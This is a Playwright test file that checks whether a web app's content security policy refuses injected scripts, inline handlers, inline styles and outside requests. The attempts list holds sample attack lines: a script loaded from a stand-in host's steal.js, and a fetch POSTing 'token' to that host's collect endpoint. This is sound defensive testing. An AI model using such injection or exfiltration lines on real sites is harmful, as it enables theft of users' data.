import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';

/** Another origin that would answer anything: only the policy keeps the page from it. */
const OUTSIDE = 'https://cdn.outside.test';

async function openApp(page: Page): Promise<string[]> {
  const reached: string[] = [];
  await page.route(`${OUTSIDE}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ contentType: 'text/javascript', body: 'window.__stolen = true;' });
  });
  await page.goto('/');
  await expect(page.getByRole('main', { name: 'Zel Air' })).toBeVisible();
  return reached;
}

const attempts: Array<{
  name: string;
  directive: string;
  blockedUri: string;
  run: (outside: string) => void;
}> = [
  {
    name: 'a script from another origin',
    directive: 'script-src-elem',
    blockedUri: `${OUTSIDE}/steal.js`,
    run: (outside) => {
      const script = document.createElement('script');
      script.src = `${outside}/steal.js`;
      document.head.append(script);
    },
  },
  {
    name: 'an inline script',
    directive: 'script-src-elem',
    blockedUri: 'inline',
    run: () => {
      const script = document.createElement('script');
      script.textContent = 'window.__stolen = true;';
      document.body.append(script);
    },
  },
  {
    name: 'an inline event handler in inserted markup',
    directive: 'script-src-attr',
    blockedUri: 'inline',
    run: () => {
      document.body.insertAdjacentHTML(
        'beforeend',
        '<img src="/missing.png" onerror="window.__stolen = true">',
      );
    },
  },
  {
    name: 'an inline style element',
    directive: 'style-src-elem',
    blockedUri: 'inline',
    run: () => {
      const style = document.createElement('style');
      style.textContent = 'body { background: url(https://cdn.outside.test/seen) }';
      document.head.append(style);
    },
  },
  {
    name: 'a style attribute in inserted markup',
    directive: 'style-src-attr',
    blockedUri: 'inline',
    run: () => {
      document.body.insertAdjacentHTML('beforeend', '<p style="position: fixed; inset: 0">x</p>');
    },
  },
  {
    name: 'a request to another origin',
    directive: 'connect-src',
    blockedUri: `${OUTSIDE}/collect`,
    run: (outside) => {
      fetch(`${outside}/collect`, { method: 'POST', body: 'token' }).catch(() => {});
    },
  },
];

test.describe('the content security policy', () => {
  // The attempts put markup of their own into the page, which is no screen of the app's.
  test.use({ scanScreens: false });

  for (const { name, directive, blockedUri, run } of attempts) {
    test(`refuses ${name}`, async ({ page, policyViolations }) => {
      const reached = await openApp(page);
      await page.evaluate(run, OUTSIDE);
      await expect
        .poll(() => policyViolations.take())
        .toEqual([expect.objectContaining({ directive, blockedUri })]);
      expect(await page.evaluate(() => (window as { __stolen?: boolean }).__stolen)).toBeUndefined();
      expect(reached).toEqual([]);
    });
  }

  test("lets Capacitor's bridge run where Android writes it into the page", async ({ page }) => {
    // Without document-start scripts, Capacitor's JSInjector puts its bridge right after <head>.
    await page.route('**/', async (route) => {
      const response = await route.fetch();
      const body = (await response.text()).replace(
        '<head>',
        '<head>\n<script type="text/javascript">window.__capacitorBridge = true;</script>\n',
      );
      await route.fulfill({ response, body });
    });
    await page.goto('/');
    await expect(page.getByRole('main', { name: 'Zel Air' })).toBeVisible();
    expect(await page.evaluate(() => (window as { __capacitorBridge?: boolean }).__capacitorBridge)).toBe(
      true,
    );
  });
});
